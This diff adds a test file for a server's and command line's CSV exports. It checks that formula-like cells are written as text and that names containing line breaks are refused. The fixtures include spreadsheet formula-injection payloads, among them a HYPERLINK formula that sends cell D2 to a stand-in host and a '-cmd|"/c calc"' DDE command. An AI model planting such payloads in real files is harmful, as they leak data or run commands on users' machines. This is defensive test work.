@@ -1,0 +1,166 @@
+// The CSV files the server and the command line write: what a spreadsheet would run is written as
+// text, and a file read back holds what was stored.
+import assert from 'node:assert/strict';
+import { execFile } from 'node:child_process';
+import { describe, it } from 'node:test';
+import { promisify } from 'node:util';
+import Papa from 'papaparse';
+import { csvLines } from '../src/platform/csv.ts';
+import { BACKEND, environmentOf, serverWithScheme, type Scheme, type TestServer } from './helper.ts';
+import { consoleClient, type ConsoleClient } from './consoleClient.ts';
+
+const run = promisify(execFile);
+
+/** The records of a CSV text, as a spreadsheet reads them. */
+function readBack(csv: string): Record<string, string>[] {
+  return Papa.parse<Record<string, string>>(csv.trim(), { header: true }).data;
+}
+
+async function written(cells: unknown[]): Promise<string[]> {
+  async function* onePage() {
+    yield cells.map((cell) => ({ cell }));
+  }
+  let csv = '';
+  for await (const text of csvLines(['cell'], onePage())) csv += text;
+  return readBack(csv).map((row) => row.cell);
+}
+
+describe('a cell a spreadsheet would run as a formula', () => {
+  // What is written for each cell, read back as a spreadsheet reads the file.
+  const cells: [unknown, string][] = [
+    ['=1+1', "'=1+1"],
+    ['=HYPERLINK("http://x.example/"&D2,"see")\nx', `'=HYPERLINK("http://x.example/"&D2,"see")\nx`],
+    ['=A1\r\nB', "'=A1\r\nB"],
+    ['=A1\u2028B', "'=A1\u2028B"],
+    ['=A1\u2029B', "'=A1\u2029B"],
+    ['+1', "'+1"],
+    ['-1', "'-1"],
+    ['-', "'-"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', "'\r=1"],
+    // Nothing a spreadsheet runs: left as it is.
+    ['Tea Stall', 'Tea Stall'],
+    ['a=b', 'a=b'],
+    ['1-2', '1-2'],
+    ['', ''],
+    [-5, '-5'],
+    [null, ''],
+    [12, '12'],
+  ];
+
+  it('is written as text whatever follows its first character, and other cells as they are', async () => {
+    assert.deepEqual(
+      await written(cells.map(([cell]) => cell)),
+      cells.map(([, expected]) => expected),
+    );
+  });
+});
+
+describe('the exports read back', () => {
+  let server: TestServer;
+  let scheme: Scheme;
+  let client: ConsoleClient;
+  let committee: string;
+  serverWithScheme({}, async (started) => {
+    ({ server, scheme } = started);
+    client = consoleClient(server);
+    committee = await client.signIn(scheme.committee.email);
+  });
+
+  // Names stored before names refused line breaks.
+  const participantName = '=HYPERLINK("http://x.example/"&D2,"see")\nPat';
+  const merchantName = '@SUM(1)\u2028Tea';
+  const detail = '-cmd|"/c calc"!A1\r\nhere';
+
+  it('write every such cell as text, from the API and the command line alike', async () => {
+    await server.db
+      .updateTable('org')
+      .set({ name: participantName })
+      .where('org_id', '=', scheme.participant.orgId)
+      .execute();
+    await server.db
+      .updateTable('org')
+      .set({ name: merchantName })
+      .where('org_id', '=', scheme.merchant.orgId)
+      .execute();
+    const token = await server.signIn(scheme.participant.email);
+    const paid = await server.request('POST', '/api/transaction/participantPayment', {
+      token,
+      body: { org_merchantid: scheme.merchant.code, amount: 7 },
+    });
+    assert.equal(paid.status, 200, paid.body.desc);
+
+    const api = await client.call('GET', `/exchanges.csv?merchant=${scheme.merchant.orgId}`, {
+      cookie: committee,
+    });
+    assert.equal(api.status, 200);
+    const [exchange] = readBack(api.body);
+    assert.equal(exchange.participant_name, `'${participantName}`);
+    assert.equal(exchange.merchant_name, `'${merchantName}`);
+    assert.equal(exchange.amount, '7');
+
+    await server.db
+      .insertInto('activity')
+      .values({ at: new Date().toISOString(), actor: '+actor', action: 'noted', detail, points: -3 })
+      .execute();
+    const activity = await client.call('GET', '/activity.csv', { cookie: committee });
+    const [newest] = readBack(activity.body);
+    assert.deepEqual([newest.actor, newest.detail, newest.points], ["'+actor", `'${detail}`, '-3']);
+
+    const { stdout } = await run(
+      process.execPath,
+      ['--import', 'tsx', 'src/cli/admin.ts', 'exchanges', 'export', `--merchant=${scheme.merchant.orgId}`],
+      { cwd: BACKEND, env: { ...process.env, ...environmentOf(server) } },
+    );
+    assert.equal(stdout, api.body);
+  });
+});
+
+describe('a name with a line break', () => {
+  let server: TestServer;
+  let scheme: Scheme;
+  let client: ConsoleClient;
+  let committee: string;
+  serverWithScheme({}, async (started) => {
+    ({ server, scheme } = started);
+    client = consoleClient(server);
+    committee = await client.signIn(scheme.committee.email);
+  });
+
+  for (const [what, character] of [
+    ['a line feed', '\n'],
+    ['a carriage return', '\r'],
+    ['a line separator', '\u2028'],
+    ['a paragraph separator', '\u2029'],
+  ]) {
+    it(`is refused with ${what}, for an organisation and a person, changing nothing`, async () => {
+      const name = `=HYPERLINK("http://x.example/")${character}Tea`;
+      const orgsBefore = await server.db.selectFrom('org').select(['org_id', 'name']).execute();
+      const usersBefore = await server.db.selectFrom('users').select(['user_id', 'name']).execute();
+      const refused = [
+        await client.call('POST', '/orgs', {
+          cookie: committee,
+          body: { type: 'merchant', name, img_url: '' },
+        }),
+        await client.call('POST', `/orgs/${scheme.merchant.orgId}`, { cookie: committee, body: { name } }),
+        await client.call('POST', '/people', {
+          cookie: committee,
+          body: { email: 'new.person@test.example', name, org_id: scheme.participant.orgId },
+        }),
+      ];
+      for (const answer of refused) {
+        assert.equal(answer.status, 400, answer.body.desc);
+        assert.equal(
+          answer.body.desc,
+          'The member "name" holds a character that is not allowed: a control character, a line or paragraph separator, or half of a surrogate pair.',
+        );
+      }
+      assert.deepEqual(await server.db.selectFrom('org').select(['org_id', 'name']).execute(), orgsBefore);
+      assert.deepEqual(
+        await server.db.selectFrom('users').select(['user_id', 'name']).execute(),
+        usersBefore,
+      );
+    });
+  }
+});
